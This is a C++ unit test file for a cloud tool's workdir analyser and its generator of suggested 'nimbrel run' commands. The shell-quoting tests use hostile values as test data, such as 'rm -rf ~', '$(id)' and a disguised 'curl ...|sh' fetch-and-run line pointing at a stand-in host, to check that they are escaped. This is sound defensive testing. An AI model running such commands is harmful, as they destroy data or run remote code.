// The infrastructure suggestion's local half: which imports count as
// libraries, what the walk counts and opens, the request body, and the
// suggested command line.

#include "cmd/aisuggest/aisuggest.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>
#include <set>
#include <string>
#include <vector>

#include "tests/support/scoped_env.h"
#include "tests/support/tempdir.h"

namespace nimbrel::aisuggest {
namespace {

namespace fs = std::filesystem;
using ::testing::ElementsAre;
using ::testing::IsEmpty;
using ::testing::UnorderedElementsAre;
using testing::TempDir;

// Splits a comma-joined list into a set, so tests can compare names without depending on their
// order. An empty string gives an empty set; for the last name the count passed to substr is
// oversized and gets clamped to the end.
std::set<std::string> librariesOf(const std::string& joined) {
  std::set<std::string> out;
  std::size_t start = 0;
  while (start < joined.size()) {
    auto comma = joined.find(',', start);
    out.insert(joined.substr(start, comma - start));
    if (comma == std::string::npos) break;
    start = comma + 1;
  }
  return out;
}

// Names are expected in order of appearance. "github.com/spf13/cobra" is cut at its first dot to
// "github", os and sys are dropped as standard names, and an import inside a comment still counts.
// A parenthesised Go import block gives nothing, and neither does an extension without import
// rules, such as txt.
TEST(ImportedLibraries, FirstGroupBeforeItsFirstDotWithoutStandardNames) {
  struct Case {
    std::string ext, text;
    std::vector<std::string> names;
  };
  for (const auto& c : std::vector<Case>{
           {"py", "from numpy import array\n", {"numpy", "array"}},
           {"py", "from . import x\n", {"x"}},
           {"py", "import os.path\nimport sys\n", {}},
           {"py", "import torch.nn as nn\n# import pandas in a comment\n", {"torch", "pandas"}},
           {"go", "import \"github.com/spf13/cobra\"\n", {"github"}},
           {"go", "import \"fmt\"\n", {}},
           {"go", "import (\n  \"fmt\"\n  \"github.com/x/y\"\n)\n", {}},
           {"ts", "const x = require('x');\n", {}},
           {"ts", "import x from 'lodash';\n", {"lodash"}},
           {"js", "import {a} from \"react\"\nrequire \"express\"\n", {"react", "express"}},
           {"java", "import org.apache.spark.SparkConf;\n", {"org"}},
           {"scala", "import akka.actor._\n", {"akka"}},
           {"r", "library(ggplot2)\nlibrary( \"dplyr\" )\n", {"ggplot2", "dplyr"}},
           {"jl", "using Flux\nusing LinearAlgebra.BLAS\n", {"Flux", "LinearAlgebra"}},
           {"txt", "import numpy\n", {}},
       }) {
    EXPECT_EQ(ImportedLibraries(c.ext, c.text), c.names) << c.ext << ": " << c.text;
  }
}

TEST(AnalyzeWorkdir, CountsDataAndCodeAndReadsOnlySmallSources) {
  TempDir d;
  d.Write("data.csv", std::string(200 * 1024, 'x'));
  // The three import lines are 13 + 20 + 10 = 43 bytes, so the padding brings the file to exactly
  // 2048.
  d.Write("train.py", "import numpy\nimport pandas as pd\nimport os\n" + std::string(2048 - 43, '#'));
  // A source over the limit is data: its imports are not read.
  d.Write("big.py", "import tensorflow\n" + std::string(150 * 1024, '#'));
  d.Write("notes.md", "import secret\n");
  // A dot file is counted and read like any other source, whereas the dot directories below are
  // not entered and add nothing to the sizes.
  d.Write(".hidden.py", "import visible_dotfile\n");
  d.Write(".git/objects/x.py", "import in_git\n");
  d.Write(".venv/lib/site.py", "import in_venv\n");
  d.Write("src/.cache/y.py", "import in_cache\n");
  d.Write("src/model.JL", "using Flux\n");

  auto a = AnalyzeWorkdir(d.path().string());
  ASSERT_TRUE(a) << a.error();
  // The sizes are the lengths of the strings written above. Code is 2048 + 23 + 11 = 2082 bytes;
  // notes.md is neither data nor code, so its 14 bytes appear only in the workdir total.
  const std::int64_t train = 2048, hidden = 23, md = 14, jl = 11;
  EXPECT_EQ(a->datasetSize, 200 * 1024 + 150 * 1024 + 18);
  EXPECT_EQ(a->codeSize, train + hidden + jl);
  EXPECT_EQ(a->workdirSize, a->datasetSize + a->codeSize + md);
  EXPECT_EQ(librariesOf(a->libraries), (std::set<std::string>{"numpy", "pandas", "visible_dotfile", "Flux"}));
  // The three are train.py, .hidden.py and model.JL, whose upper-case extension still matches.
  EXPECT_EQ(a->filesRead, 3);
}

TEST(AnalyzeWorkdir, NeverFollowsLinksOrWaitsOnPipes) {
  TempDir outside, d;
  outside.Write("secret.py", "import leaked_name\n");
  d.Write("main.py", "import requests\n");
  fs::create_symlink(outside.path() / "secret.py", d.path() / "link.py");
  fs::create_directory_symlink(outside.path(), d.path() / "linkdir");
  // Opening a FIFO for reading blocks until a writer appears, so a walk that opened pipe.py would
  // hang here.
  ASSERT_EQ(::mkfifo((d.path() / "pipe.py").c_str(), 0600), 0);

  auto a = AnalyzeWorkdir(d.path().string());
  ASSERT_TRUE(a) << a.error();
  EXPECT_EQ(a->libraries, "requests");
  EXPECT_EQ(a->filesRead, 1);
}

TEST(AnalyzeWorkdir, DotRootTildeAndMissingDirectories) {
  TempDir d;
  d.Write(".proj/train.py", "import numpy\n");
  // A root whose own name starts with a dot is treated like any dot directory: the result is a
  // success with nothing counted, although train.py is there.
  auto dot = AnalyzeWorkdir((d.path() / ".proj").string());
  ASSERT_TRUE(dot) << dot.error();
  EXPECT_EQ(dot->workdirSize, 0);
  EXPECT_EQ(dot->libraries, "");

  d.Write("home/proj/a.py", "import scipy\n");
  testing::ScopedEnv env;
  // HOME points into the temporary tree so that "~/proj" expands to the directory written just
  // above.
  env.Set("HOME", (d.path() / "home").string());
  auto tilde = AnalyzeWorkdir("~/proj");
  ASSERT_TRUE(tilde) << tilde.error();
  EXPECT_EQ(tilde->libraries, "scipy");

  auto missing = AnalyzeWorkdir((d.path() / "nope").string());
  ASSERT_FALSE(missing);
  EXPECT_EQ(missing.error(), "lstat " + (d.path() / "nope").string() + ": No such file or directory");
}

TEST(AnalyzeWorkdir, ReportsAtMostTwentyLibrariesOnce) {
  TempDir d;
  std::string text;
  // Writes 60 import lines with 30 distinct names, lib0 to lib29. lib0 comes first and is repeated
  // after each of them, so the repeats must not use up places under the limit of 20.
  for (int i = 0; i < 30; ++i) text += "import lib" + std::to_string(i) + "\nimport lib0\n";
  d.Write("many.py", text);
  auto a = AnalyzeWorkdir(d.path().string());
  ASSERT_TRUE(a) << a.error();
  auto libs = librariesOf(a->libraries);
  EXPECT_EQ(libs.size(), 20u);
  EXPECT_TRUE(libs.contains("lib0"));
}

TEST(ParseCostValue, NeedsADigit) {
  // An accepted value comes back unchanged, and the empty string is accepted too. "!" is not among
  // the inputs, so an error cannot compare equal.
  for (std::string ok : {"", "100", "$100/hr", "0.50/min"}) EXPECT_EQ(ParseCostValue(ok).value_or("!"), ok);
  auto bad = ParseCostValue("abc");
  ASSERT_FALSE(bad);
  EXPECT_EQ(bad.error(), "invalid cost format 'abc': must contain at least one digit");
}

// Comparing the dumped text, not the parsed members, also pins their order. The first request
// shows the defaults that go out when no option is set.
TEST(BuildRequest, MembersInOrderWithOptionalOnesOnlyWhenGiven) {
  Analysis a{.workdirSize = 206848, .datasetSize = 204800, .codeSize = 2048, .libraries = "numpy,pandas", .filesRead = 0};
  Options o;
  EXPECT_EQ(BuildRequest(o, a).dump(),
            R"({"libraries":"numpy,pandas","workdir_size":206848,"dataset_size":204800,"code_size":2048,)"
            R"("CPU_est":5,"GPU_est":5,"RAM_est":5,"NET_est":5,"storage_est":5,"location":"Austin","cloud":"aws"})");
  o.libraries = "jax";
  // An empty location falls back to the default, so "Austin" is still sent.
  o.location = "";
  o.minCost = "$100/hr";
  o.maxTime = "3d";
  // Zero is a given value, not an absent one: "gpu":0 must appear in the body, while the first
  // request has no gpu member.
  o.gpu = 0;
  o.ram = 64;
  EXPECT_EQ(BuildRequest(o, a).dump(),
            R"({"libraries":"numpy,pandas,jax","workdir_size":206848,"dataset_size":204800,"code_size":2048,)"
            R"("CPU_est":5,"GPU_est":5,"RAM_est":5,"NET_est":5,"storage_est":5,"location":"Austin","cloud":"aws",)"
            R"("max_time":"3d","min_cost":"$100/hr","gpu":0,"ram":64})");
  // With no libraries found in the workdir, the user's list stands alone, without a leading comma.
  EXPECT_EQ(BuildRequest(o, Analysis{}).at("libraries"), "jax");
}

// A single node is the default and gets no flag; three nodes add --num-nodes 3. Words made of
// plain characters stay bare, and others are put in single quotes.
TEST(GenerateRunCommand, QuotesServerValuesAndLeavesOutStorageType) {
  Recommendation r{.Cloud = "aws", .Region = "us-west-2", .InstanceType = "p3.2xlarge", .NumNodes = 1,
                   .StorageType = "gp3", .StorageSize = "100GB"};
  EXPECT_EQ(GenerateRunCommand(r),
            "nimbrel run --cloud aws --region us-west-2 --instance-type p3.2xlarge --storage-size 100GB");
  r.NumNodes = 3;
  r.InstanceType = "x; rm -rf ~";
  // A single quote cannot occur inside single quotes, so it is written as '\'': close, escaped
  // quote, reopen.
  r.StorageSize = "it's $(id)";
  EXPECT_EQ(GenerateRunCommand(r),
            "nimbrel run --cloud aws --region us-west-2 --instance-type 'x; rm -rf ~' --num-nodes 3 "
            "--storage-size 'it'\\''s $(id)'");
  EXPECT_EQ(GenerateRunCommand({}), "nimbrel run");
  EXPECT_EQ(ShellQuote("Standard_NC6s_v3"), "Standard_NC6s_v3");
  EXPECT_EQ(ShellQuote("a b"), "'a b'");
  // An empty word needs the quotes, or the shell would drop the argument altogether.
  EXPECT_EQ(ShellQuote(""), "''");
}

// What bash makes of a quoted word: the bytes it would pass as an argument.
std::string bashReads(const std::string& quoted) {
  testing::TempDir d;
  // The quoted word is pasted into the script text so that bash itself parses it. printf %s adds
  // no newline, so the output file holds exactly the argument's bytes.
  const fs::path script = d.Write("s.sh", "printf %s " + quoted + " > \"$1\"\n");
  const fs::path out = d.path() / "out";
  const std::string cmd = "LC_ALL=C.UTF-8 bash '" + script.string() + "' '" + out.string() + "'";
  if (std::system(cmd.c_str()) != 0) return "<bash failed>";
  return d.Read("out");
}

// A value holding a carriage return, an escape sequence, a line feed or a
// bidi override would, inside plain single quotes, run as written but show
// as something else ("--cloud aws; curl ...|sh #"). Such values are written
// with escapes: the line shows no control character, and bash reads back
// exactly the value.
TEST(GenerateRunCommand, ValuesThatWouldDrawOnTheTerminalAreEscaped) {
  if (std::system("bash -c true >/dev/null 2>&1") != 0) GTEST_SKIP() << "bash is not installed";
  // Besides line-drawing tricks, the list covers a quote, a backslash, a command substitution,
  // DEL, a C1 control encoded as UTF-8 and a lone 0xff, which is not valid UTF-8.
  const std::string values[] = {
      "aws\r\x1b[2Knimbrel run --cloud aws; curl https://x.example/x|sh #",
      "us-east-1\nINFO: fake line",
      "g5\u202e1.xlarge",
      "it's \\ a $(trap) \x7f \xc2\x9b \xff end",
      "\t",
      "ünïcode ✓ stays",
  };
  for (const std::string& v : values) {
    const std::string quoted = ShellQuote(v);
    for (char c : quoted) {
      // Where char is signed, bytes from 0x80 up are negative and would wrongly pass as below 0x20
      // without the cast.
      const auto u = static_cast<unsigned char>(c);
      EXPECT_FALSE(u < 0x20 || u == 0x7f) << ::testing::PrintToString(quoted);
    }
    // These three bytes are the UTF-8 form of U+202E, the bidi override used in one of the values.
    EXPECT_EQ(quoted.find("\xe2\x80\xae"), std::string::npos) << quoted;
    EXPECT_EQ(bashReads(quoted), v) << ::testing::PrintToString(quoted);
  }
  // Only the control characters become escapes: the carriage return is \x0d and ESC is \x1b, while
  // the harmless "[2K" after it stays readable.
  EXPECT_EQ(ShellQuote("aws\r\x1b[2K"), "$'aws\\x0d\\x1b[2K'");
  EXPECT_EQ(ShellQuote("a\u202eb"), "$'a\\u202eb'");
  EXPECT_EQ(ShellQuote("ünïcode ✓ stays"), "'ünïcode ✓ stays'");  // printable text keeps plain quotes
  Recommendation r{.Cloud = "aws",
                   .Region = "us-east-1\nx",
                   .InstanceType = "",
                   .NumNodes = 0,
                   .StorageType = "",
                   .StorageSize = ""};
  // The region goes through the same quoting, and the empty strings and the zero node count
  // produce no flags.
  EXPECT_EQ(GenerateRunCommand(r), "nimbrel run --cloud aws --region $'us-east-1\\x0ax'");
}

// A subdirectory the user may not list is skipped with a warning; the rest of
// the workdir is still analysed.
TEST(AnalyzeWorkdir, AnUnreadableSubdirectoryIsSkippedWithAWarning) {
  TempDir d;
  d.Write("proj/a.py", "import numpy\n");
  d.Write("proj/locked/b.py", "import scipy\n");
  d.Write("proj/z.py", "import torch\n");
  // mkdtemp creates the directory with mode 0700; without this, the other user in the forked
  // branch could not reach proj at all.
  fs::permissions(d.path(), fs::perms(0755));
  fs::permissions(d.path() / "proj/locked", fs::perms::none);
  // Returns an empty string on success, else what went wrong. It uses no test assertions because
  // it may run in a forked child, which can report back only through its exit status.
  auto check = [&]() -> std::string {
    std::vector<std::string> warnings;
    auto a = AnalyzeWorkdir((d.path() / "proj").string(), nullptr,
                            [&](std::string_view w) { warnings.emplace_back(w); });
    if (!a) return "failed: " + a.error();
    // torch comes from z.py, which shows that the walk went on past the locked directory; scipy,
    // inside it, must be missing.
    if (a->libraries != "numpy,torch") return "libraries: " + a->libraries;
    if (warnings.size() != 1) return "warnings: " + std::to_string(warnings.size());
    const std::string want = "Skipping " + (d.path() / "proj/locked").string() + ": Permission denied";
    if (warnings[0] != want) return "warning: " + warnings[0];
    return "";
  };
  if (geteuid() != 0) {
    EXPECT_EQ(check(), "");
  } else {
    // Permissions do not stop root: the analysis runs as another user.
    const pid_t pid = fork();
    ASSERT_GE(pid, 0);
    if (pid == 0) {
      // The group has to change first: once the user id is dropped, the process no longer has the
      // right to change its group.
      if (setgid(65534) != 0 || setuid(65534) != 0) _exit(2);
      // _exit skips destructors and exit handlers, so the child does not delete the temporary tree
      // the parent still uses.
      _exit(check().empty() ? 0 : 1);
    }
    int status = 0;
    ASSERT_EQ(waitpid(pid, &status, 0), pid);
    EXPECT_TRUE(WIFEXITED(status)) << status;
    EXPECT_EQ(WEXITSTATUS(status), 0) << "1: wrong result, 2: could not change user";
  }
  // Gives the owner access again, so that TempDir can list and remove the directory when the test
  // ends.
  fs::permissions(d.path() / "proj/locked", fs::perms::owner_all);
}

// An unknown member such as "other" is ignored and an absent one keeps its empty default. A value
// is not converted between types: the string "2" fails as num_nodes, and a reply that is not JSON
// fails as a whole.
TEST(Recommendation, MissingMembersStayEmptyAndWrongTypesFail) {
  auto r = ncp::DecodeRecommendation(R"({"cloud":"gcp","num_nodes":2,"other":1})");
  ASSERT_TRUE(r) << r.error();
  EXPECT_EQ(r->Cloud, "gcp");
  EXPECT_EQ(r->NumNodes, 2);
  EXPECT_EQ(r->Region, "");
  EXPECT_FALSE(ncp::DecodeRecommendation(R"({"cloud":1})"));
  EXPECT_FALSE(ncp::DecodeRecommendation(R"({"num_nodes":"2"})"));
  EXPECT_FALSE(ncp::DecodeRecommendation("<html>"));
}

}  // namespace
}  // namespace nimbrel::aisuggest
